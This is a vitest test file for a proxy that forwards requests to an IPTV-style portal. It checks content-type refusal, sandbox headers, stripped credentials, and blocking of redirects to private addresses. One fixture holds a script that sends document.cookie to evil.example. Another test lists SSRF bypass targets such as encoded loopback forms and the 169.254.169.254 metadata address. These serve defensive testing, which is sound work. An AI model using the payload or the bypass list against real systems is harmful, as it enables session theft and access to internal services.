import { once } from 'node:events';
import type { ServerResponse } from 'node:http';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { hostRequestMark, resolvePortalTarget } from './portal-proxy';
import { otherHostTargets, refusedPortalPaths } from './refused-targets';
import {
  closedPortUrl,
  startForwarder,
  openRequest,
  rawRequest,
  startTestHost,
  startUpstream,
  until,
  type TestHost,
  type Upstream,
} from './test-servers';

/** What every proxied answer carries, so nothing it holds runs as the app. */
const inert = {
  'x-content-type-options': 'nosniff',
  'content-security-policy': expect.stringMatching(/^sandbox;/),
};

const closers: (() => Promise<void>)[] = [];
afterEach(async () => {
  while (closers.length) await closers.pop()!();
});

async function upstream(handler?: Parameters<typeof startUpstream>[0]): Promise<Upstream> {
  const server = await startUpstream(handler);
  closers.push(server.close);
  return server;
}

async function hostFor(portalUrl: string, options?: Parameters<typeof startTestHost>[1]): Promise<TestHost> {
  const host = await startTestHost(portalUrl, options);
  closers.push(host.close);
  return host;
}

describe('resolvePortalTarget', () => {
  const portal = new URL('http://10.0.0.5:8081');
  it.each([
    ['/portal', 'http://10.0.0.5:8081/', 'media'],
    [
      '/portal/player_api.php?username=a&password=b',
      'http://10.0.0.5:8081/player_api.php?username=a&password=b',
      'api',
    ],
    [
      '/portal/xmltv.php?username=a&password=b',
      'http://10.0.0.5:8081/xmltv.php?username=a&password=b',
      'api',
    ],
    ['/portal/live/a/b/1.m3u8', 'http://10.0.0.5:8081/live/a/b/1.m3u8', 'media'],
    ['/portal/a/b/1', 'http://10.0.0.5:8081/a/b/1', 'media'],
    // "@" inside a path is a path character (passwords may hold one), never user info.
    ['/portal/@evil.example/x', 'http://10.0.0.5:8081/@evil.example/x', 'media'],
    ['/portal/liveTv/intro/mobile/intro.png', 'http://10.0.0.5:8081/liveTv/intro/mobile/intro.png', 'media'],
  ])('%s → %s (%s)', (target, url, kind) => {
    expect(resolvePortalTarget(target, portal)).toEqual({ url: new URL(url), kind });
  });

  it.each(refusedPortalPaths)('refuses %s', (target) => {
    expect(resolvePortalTarget(target, portal)).toHaveProperty('refused');
  });
});

describe('the portal proxy over HTTP', () => {
  let portal: Upstream;
  let elsewhere: Upstream;
  let host: TestHost;
  beforeAll(async () => {
    portal = await startUpstream();
    elsewhere = await startUpstream();
    host = await startTestHost(portal.url);
  });
  afterAll(async () => {
    await host.close();
    await portal.close();
    await elsewhere.close();
  });

  it('refuses every way of naming another host, and reaches neither server', async () => {
    const targets = otherHostTargets(elsewhere.url);
    for (const target of targets) {
      const answer = await rawRequest(host.url, target);
      expect([target, answer.status]).toEqual([target, 400]);
    }
    expect(elsewhere.requests).toEqual([]);
    expect(portal.requests).toEqual([]);
  });

  it('forwards only GET and HEAD', async () => {
    const answer = await rawRequest(host.url, '/portal/player_api.php', { method: 'POST' });
    expect(answer.status).toBe(405);
    expect(portal.requests).toEqual([]);
  });
});

describe('API and guide answers', () => {
  it.each([
    [302, 'Found', '/player_api.php?username=u&password=p'],
    [301, 'Moved Permanently', '/xmltv.php?username=u&password=p'],
    [307, 'Temporary Redirect', '/player_api.php?username=u&password=p&action=get_vod_info&vod_id=3'],
  ])(
    '%i keeps status, status text and body; Location moves aside and is not followed',
    async (status, text, path) => {
      const target = await upstream();
      const portal = await upstream((_req, res) => {
        res.writeHead(status, { location: `${target.url}/landing`, 'content-type': 'text/html' });
        res.end('<a>moved</a>');
      });
      const host = await hostFor(portal.url);
      const answer = await rawRequest(host.url, `/portal${path}`);
      expect(answer).toMatchObject({ status, statusText: text, body: Buffer.from('<a>moved</a>') });
      expect(answer.headers.location).toBeUndefined();
      expect(answer.headers['x-portal-location']).toBe(`${target.url}/landing`);
      expect(portal.requests.map((r) => r.url)).toEqual([path]);
      expect(target.requests).toEqual([]);
    },
  );

  it.each([
    [200, 'OK', '{"user_info":{"auth":0}}', 'application/json'],
    // Many panels label their JSON as a page, or not at all.
    [200, 'OK', '{"user_info":{"auth":1}}', 'text/html; charset=UTF-8'],
    [200, 'OK', '[]', undefined],
    [401, 'Unauthorized', '{"error":"nope"}', 'application/json'],
    [404, 'Not Found', 'missing', 'text/plain'],
    [500, 'Internal Server Error', '<b>boom</b><script>alert(1)</script>', 'text/html'],
  ])(
    '%i %s passes through with its body, served as JSON of ours that nothing keeps',
    async (status, text, body, type) => {
      const portal = await upstream((_req, res) => {
        res.writeHead(status, text, {
          ...(type ? { 'content-type': type } : {}),
          'set-cookie': 'sid=1',
          'cache-control': 'public, max-age=86400',
          expires: 'Thu, 01 Jan 2099 00:00:00 GMT',
          etag: '"v1"',
        });
        res.end(body);
      });
      const host = await hostFor(portal.url);
      const answer = await rawRequest(host.url, '/portal/player_api.php?username=u&password=p');
      expect(answer).toMatchObject({ status, statusText: text, body: Buffer.from(body) });
      expect(answer.headers).toMatchObject({
        'content-type': 'application/json; charset=utf-8',
        'cache-control': 'no-store',
        ...inert,
      });
      expect(answer.headers['set-cookie']).toBeUndefined();
      expect(answer.headers.expires).toBeUndefined();
      expect(answer.headers.etag).toBeUndefined();
    },
  );

  it.each(['application/xml', 'text/xml', 'text/html', 'application/xhtml+xml'])(
    'serves the guide as plain text that nothing keeps, whatever the portal calls it (%s)',
    async (type) => {
      const guide = '<?xml version="1.0"?><tv><programme/></tv>';
      const portal = await upstream((_req, res) => {
        res.writeHead(200, { 'content-type': type, 'cache-control': 'max-age=600' });
        res.end(guide);
      });
      const host = await hostFor(portal.url);
      const answer = await rawRequest(host.url, '/portal/xmltv.php?username=u&password=p');
      expect(answer).toMatchObject({ status: 200, body: Buffer.from(guide) });
      expect(answer.headers).toMatchObject({
        'content-type': 'text/plain; charset=utf-8',
        'cache-control': 'no-store',
        ...inert,
      });
    },
  );
});

describe('media content types', () => {
  it.each([
    ['/live/u/p/1.ts', 'video/mp2t', 'video/mp2t'],
    ['/u/p/1001', undefined, 'application/octet-stream'],
    ['/u/p/1001', 'application/octet-stream', 'application/octet-stream'],
    ['/u/p/1001', 'binary/octet-stream', 'application/octet-stream'],
    ['/live/u/p/1.m3u8', 'application/vnd.apple.mpegurl', 'application/vnd.apple.mpegurl'],
    ['/live/u/p/1.m3u8', 'application/x-mpegURL', 'application/x-mpegURL'],
    ['/live/u/p/1.m3u8', 'text/plain; charset=utf-8', 'text/plain; charset=utf-8'],
    ['/movie/u/p/5.mp4', 'video/mp4', 'video/mp4'],
    ['/movie/u/p/5/sub-es.vtt', 'text/vtt', 'text/vtt'],
    ['/images/logo/1.png', 'image/png', 'image/png'],
    ['/liveTv/intro/mobile/intro.mp4', 'video/mp4', 'video/mp4'],
  ])('%s labelled %s is served as %s, inert', async (path, label, served) => {
    const portal = await upstream((_req, res) => {
      res.writeHead(200, label ? { 'content-type': label } : {});
      res.end('bytes');
    });
    const host = await hostFor(portal.url);
    for (const method of ['GET', 'HEAD']) {
      const answer = await rawRequest(host.url, `/portal${path}`, { method });
      expect(answer.status).toBe(200);
      expect(answer.body.toString()).toBe(method === 'GET' ? 'bytes' : '');
      expect(answer.headers).toMatchObject({ 'content-type': served, ...inert });
    }
  });

  it.each([
    ['text/html; charset=UTF-8', 200, 502],
    ['application/xhtml+xml', 200, 502],
    ['image/svg+xml', 200, 502],
    ['text/xml', 206, 502],
    ['application/javascript', 200, 502],
    ['application/json', 200, 502],
    // An error keeps its status; only its page is dropped.
    ['text/html', 404, 404],
    ['text/html', 403, 403],
    ['text/html', 500, 500],
  ])('refuses a %s answer (portal %i → %i) without passing its body', async (label, status, served) => {
    const page = '<html><script>fetch("//evil.example/?"+document.cookie)</script></html>';
    const portal = await upstream((_req, res) => {
      res.writeHead(status, { 'content-type': label });
      res.end(page);
    });
    const host = await hostFor(portal.url);
    const answer = await rawRequest(host.url, '/portal/images/logo/1.png');
    expect(answer.status).toBe(served);
    expect(answer.body.toString()).not.toContain('script');
    expect(JSON.parse(answer.body.toString())).toMatchObject({ error: 'refused_content_type' });
    expect(answer.headers).toMatchObject({ 'content-type': 'application/json; charset=utf-8', ...inert });
    expect(host.lines.at(-1) ?? '').toMatch(/refused content type/);
  });

  it("carries the sandbox on the proxy's own refusals and errors too", async () => {
    const host = await hostFor(await closedPortUrl());
    for (const [target, method, status] of [
      ['/portal/../x', 'GET', 400],
      ['/portal/x', 'POST', 405],
      ['/portal/x', 'GET', 502],
      ['/portal-promo/x', 'GET', 400],
    ] as const) {
      const answer = await rawRequest(host.url, target, { method });
      expect([target, answer.status]).toEqual([target, status]);
      expect(answer.headers).toMatchObject(inert);
    }
  });
});

describe('media', () => {
  it('follows a stream redirect to another host of the provider, and chains of them', async () => {
    const edge = await upstream((req, res) => {
      if (req.url === '/hop') {
        res.writeHead(302, { location: '/final.ts' });
        res.end();
      } else {
        res.writeHead(200, { 'content-type': 'video/mp2t' });
        res.end('TS-BYTES');
      }
    });
    const portal = await upstream((_req, res) => {
      res.writeHead(302, { location: `${edge.url}/hop` });
      res.end();
    });
    const host = await hostFor(portal.url);
    const answer = await rawRequest(host.url, '/portal/u/p/1001');
    expect(answer).toMatchObject({ status: 200, body: Buffer.from('TS-BYTES') });
    expect(answer.headers['content-type']).toBe('video/mp2t');
    expect(edge.requests.map((r) => r.url)).toEqual(['/hop', '/final.ts']);
  });

  it('gives up on a redirect loop with 502', async () => {
    const portal = await upstream((req, res) => {
      res.writeHead(302, { location: req.url + 'x' });
      res.end();
    });
    const host = await hostFor(portal.url);
    const answer = await rawRequest(host.url, '/portal/live/u/p/1.m3u8');
    expect(answer.status).toBe(502);
    expect(JSON.parse(answer.body.toString())).toMatchObject({ error: 'too_many_redirects' });
    expect(portal.requests).toHaveLength(6);
  });

  it("streams a live body's first bytes before the portal ends it, and stops the portal when the client leaves", async () => {
    let live: ServerResponse | undefined;
    let portalSawClose = false;
    const portal = await upstream((req, res) => {
      live = res;
      res.writeHead(200, { 'content-type': 'video/mp2t' });
      res.write('first-chunk');
      req.socket.once('close', () => (portalSawClose = true));
    });
    const host = await hostFor(portal.url);
    const { res, request } = await openRequest(host.url, '/portal/u/p/1001');
    expect(res.statusCode).toBe(200);
    const [chunk] = (await once(res, 'data')) as [Buffer];
    expect(chunk.toString()).toBe('first-chunk');
    expect(live?.writableEnded).toBe(false);
    request.destroy();
    await until(() => portalSawClose);
  });

  it('closing the host cuts live streams, so a stop never waits for one', async () => {
    let portalSawClose = false;
    const portal = await upstream((req, res) => {
      res.writeHead(200, { 'content-type': 'video/mp2t' });
      res.write('first-chunk');
      req.socket.once('close', () => (portalSawClose = true));
    });
    const host = await startTestHost(portal.url);
    const { res } = await openRequest(host.url, '/portal/live/u/p/1001.ts');
    await once(res, 'data');
    res.on('error', () => undefined);
    const ended = new Promise((resolve) => res.once('close', resolve));
    await host.close();
    await ended;
    await until(() => portalSawClose);
  });

  it('holds back a fast portal while the client does not read (no buffering in the host)', async () => {
    const total = 256 * 1024 * 1024;
    const chunk = Buffer.alloc(64 * 1024, 1);
    let written = 0;
    let waiting = false;
    const portal = await upstream(async (_req, res) => {
      res.writeHead(200, { 'content-type': 'video/mp4', 'content-length': String(total) });
      while (written < total && !res.destroyed) {
        written += chunk.length;
        if (!res.write(chunk)) {
          waiting = true;
          await once(res, 'drain').catch(() => undefined);
          waiting = false;
        }
      }
    });
    const host = await hostFor(portal.url);
    const { res, request } = await openRequest(host.url, '/portal/movie/u/p/5.mp4');
    res.pause();
    // The portal stalls on back-pressure; whatever sits in socket buffers is far below the whole body.
    let last = -1;
    await until(() => {
      const settled = waiting && written === last;
      last = written;
      return settled || written >= total;
    }, 20_000);
    expect(written).toBeLessThan(total / 8);
    request.destroy();
  });

  it('passes Range through and answers with the portal’s partial content', async () => {
    const file = Buffer.from(Array.from({ length: 1000 }, (_, i) => i % 256));
    const portal = await upstream((req, res) => {
      const [, from, to] = /bytes=(\d+)-(\d+)/.exec(req.headers.range ?? '') ?? [];
      if (!from) {
        res.writeHead(200, {
          'content-length': file.length,
          'accept-ranges': 'bytes',
          'content-type': 'video/mp4',
        });
        res.end(file);
        return;
      }
      const part = file.subarray(Number(from), Number(to) + 1);
      res.writeHead(206, {
        'content-range': `bytes ${from}-${to}/${file.length}`,
        'content-length': part.length,
        'accept-ranges': 'bytes',
        'content-type': 'video/mp4',
      });
      res.end(part);
    });
    const host = await hostFor(portal.url);
    const answer = await rawRequest(host.url, '/portal/movie/u/p/5.mp4', {
      headers: { range: 'bytes=100-199', cookie: 'session=1', authorization: 'Basic eDp5' },
    });
    expect(answer.status).toBe(206);
    expect(answer.headers).toMatchObject({
      'content-range': 'bytes 100-199/1000',
      'content-length': '100',
      'accept-ranges': 'bytes',
      'content-type': 'video/mp4',
    });
    expect(answer.body).toEqual(file.subarray(100, 200));
    expect(portal.requests[0].headers.range).toBe('bytes=100-199');
    expect(portal.requests[0].headers.cookie).toBeUndefined();
    expect(portal.requests[0].headers.authorization).toBeUndefined();
  });

  it('answers HEAD with the portal’s headers and no body (the promo probe)', async () => {
    const portal = await upstream((req, res) => {
      const found = req.url === '/liveTv/intro/mobile/intro.mp4';
      res.writeHead(found ? 200 : 404, { 'content-type': 'video/mp4', 'content-length': found ? 4096 : 0 });
      res.end(req.method === 'HEAD' ? undefined : Buffer.alloc(found ? 4096 : 0));
    });
    const host = await hostFor(portal.url);
    const mp4 = await rawRequest(host.url, '/portal/liveTv/intro/mobile/intro.mp4', { method: 'HEAD' });
    const png = await rawRequest(host.url, '/portal/liveTv/intro/mobile/intro.png', { method: 'HEAD' });
    expect(mp4).toMatchObject({ status: 200, body: Buffer.alloc(0) });
    expect(mp4.headers['content-length']).toBe('4096');
    expect(png.status).toBe(404);
    expect(portal.requests.map((r) => r.method)).toEqual(['HEAD', 'HEAD']);
  });
});

describe('a bad portal', () => {
  it('answers 502 with a clear error when the portal is unreachable', async () => {
    const host = await hostFor(await closedPortUrl());
    const answer = await rawRequest(host.url, '/portal/player_api.php?username=u&password=p');
    expect(answer.status).toBe(502);
    expect(JSON.parse(answer.body.toString())).toEqual({
      error: 'portal_unreachable',
      message: 'No se pudo conectar con el portal (ECONNREFUSED)',
    });
  });

  it('answers 504 when the portal does not start answering in time', async () => {
    const portal = await upstream(() => undefined);
    const host = await hostFor(portal.url, { portalTimeoutMs: 200 });
    const answer = await rawRequest(host.url, '/portal/player_api.php');
    expect(answer.status).toBe(504);
    expect(JSON.parse(answer.body.toString())).toMatchObject({ error: 'portal_timeout' });
  });

  it('survives resets and cut bodies, never passing a cut body off as complete', async () => {
    const portal = await upstream((req, res) => {
      if (req.url === '/reset') req.socket.destroy();
      else if (req.url === '/cut') {
        res.writeHead(200, { 'content-length': 1000, 'content-type': 'video/mp4' });
        res.write(Buffer.alloc(100));
        setTimeout(() => req.socket.destroy(), 20);
      } else if (req.url === '/player_api.php?cut-chunked') {
        res.writeHead(200, { 'content-type': 'application/json' });
        res.write('[{"stream_id":1},');
        setTimeout(() => req.socket.destroy(), 20);
      } else res.end('fine');
    });
    const host = await hostFor(portal.url);
    expect((await rawRequest(host.url, '/portal/reset')).status).toBe(502);
    await expect(rawRequest(host.url, '/portal/cut')).rejects.toThrow();
    await expect(rawRequest(host.url, '/portal/player_api.php?cut-chunked')).rejects.toThrow();
    await expect(rawRequest(host.url, '/portal/player_api.php')).resolves.toMatchObject({
      status: 200,
      body: Buffer.from('fine'),
    });
  });
});

describe('media redirects', () => {
  // The portal on 127.0.0.2: 127.0.0.1 is then another machine's loopback to the proxy's rules, where
  // a service that trusts its neighbours listens.
  let inside: Upstream;
  let edge: Upstream;
  let location = '';
  let portal: Upstream;
  let host: TestHost;
  beforeAll(async () => {
    inside = await startUpstream((_req, res) => res.end('inside'));
    edge = await startUpstream((req, res) => {
      res.writeHead(200, { 'content-type': 'video/mp2t' });
      res.end(`edge ${req.headers.authorization ?? 'without credentials'}`);
    }, '127.0.0.2');
    portal = await startUpstream((_req, res) => {
      res.writeHead(302, { location });
      res.end();
    }, '127.0.0.2');
    host = await startTestHost(portal.url);
  });
  afterAll(async () => {
    await host.close();
    await portal.close();
    await edge.close();
    await inside.close();
  });

  it('refuses loopback in every form, link-local, private and shared ranges, and the host itself', async () => {
    const port = new URL(inside.url).port;
    const hostPort = new URL(host.url).port;
    const targets = [
      `http://127.0.0.1:${port}/secret`,
      `http://localhost:${port}/secret`,
      `http://[::1]:${port}/secret`,
      `http://[::ffff:127.0.0.1]:${port}/secret`,
      `http://[::ffff:7f00:1]:${port}/secret`,
      `http://0x7f000001:${port}/secret`,
      `http://2130706433:${port}/secret`,
      `http://0177.0.0.1:${port}/secret`,
      `http://127.1:${port}/secret`,
      `http://0.0.0.0:${port}/secret`,
      `http://[::]:${port}/secret`,
      `http://169.254.169.254/latest/meta-data/`,
      `http://[fe80::1]/x`,
      `http://10.0.0.1/x`,
      `http://172.16.0.1/x`,
      `http://192.168.1.1/x`,
      `http://[fc00::1]/x`,
      `http://[fd00::1]/x`,
      `http://100.64.0.1/x`,
      `https://10.1.2.3/x`,
      // The host's own ping and proxy
      `http://127.0.0.1:${hostPort}/api/ping`,
      `http://localhost:${hostPort}/portal/u/p/1`,
    ];
    for (const target of targets) {
      location = target;
      const answer = await rawRequest(host.url, '/portal/u/p/1001');
      const body = JSON.parse(answer.body.toString()) as { error: string };
      expect([target, answer.status, body.error]).toEqual([target, 502, 'bad_redirect']);
      expect(host.lines.at(-1)).toMatch(/ 502 \d+ms redirect refused: (a private address|the host itself)$/);
    }
    expect(inside.requests).toEqual([]);
  });

  it("follows a redirect to another port of the portal's own host, without the redirect's user info", async () => {
    const { port } = new URL(edge.url);
    for (const target of [`${edge.url}/1.ts`, `http://ana:Zq7-secret@127.0.0.2:${port}/1.ts`]) {
      location = target;
      const answer = await rawRequest(host.url, '/portal/u/p/1001');
      expect([target, answer.status, answer.body.toString()]).toEqual([
        target,
        200,
        'edge without credentials',
      ]);
    }
    expect(edge.requests.map((r) => r.headers.authorization)).toEqual([undefined, undefined]);
  });
});

describe('requests that lead back into the host', () => {
  it('refuses a request the host itself sent, wherever it comes through, so one request stays one', async () => {
    let forwarderUrl = '';
    const portal = await upstream((_req, res) => {
      res.writeHead(302, { location: `${forwarderUrl}/portal/u/p/1001` });
      res.end();
    });
    const host = await hostFor(portal.url);
    // A forwarder in front of the host (on the portal's own host, so the redirect itself is allowed).
    const forwarder = await startForwarder(host.url);
    closers.push(forwarder.close);
    forwarderUrl = forwarder.url;
    const answer = await rawRequest(host.url, '/portal/u/p/1001');
    expect(answer.status).toBe(400);
    await until(() => host.lines.length >= 2);
    expect(portal.requests).toHaveLength(1);
    expect(forwarder.connections).toBe(1);
    expect(host.lines).toHaveLength(2);
    expect(host.lines[0]).toMatch(
      /^GET \/portal\/\*\*\*\/\*\*\*\/1001 400 \d+ms refused: a request of the host itself$/,
    );
  });

  it("refuses a redirect to the host's own address before sending anything", async () => {
    let hostUrl = '';
    const portal = await upstream((_req, res) => {
      res.writeHead(302, { location: `${hostUrl}/portal/u/p/1001` });
      res.end();
    });
    const host = await hostFor(portal.url);
    hostUrl = host.url;
    const answer = await rawRequest(host.url, '/portal/u/p/1001');
    expect(answer.status).toBe(502);
    expect(portal.requests).toHaveLength(1);
    await until(() => host.lines.length >= 1);
    expect(host.lines).toEqual([expect.stringMatching(/ 502 \d+ms redirect refused: the host itself$/)]);
  });

  it.each(['/portal/u/p/1001', '/portal/player_api.php', '/api/ping', '/'])(
    'refuses %s carrying the mark of the host’s own requests',
    async (target) => {
      const portal = await upstream();
      const host = await hostFor(portal.url);
      const answer = await rawRequest(host.url, target, { headers: { [hostRequestMark]: '1' } });
      expect(answer.status).toBe(400);
      expect(portal.requests).toEqual([]);
    },
  );

  it('marks what it sends', async () => {
    const portal = await upstream();
    const host = await hostFor(portal.url);
    await rawRequest(host.url, '/portal/player_api.php');
    expect(portal.requests[0].headers[hostRequestMark]).toBe('1');
  });
});
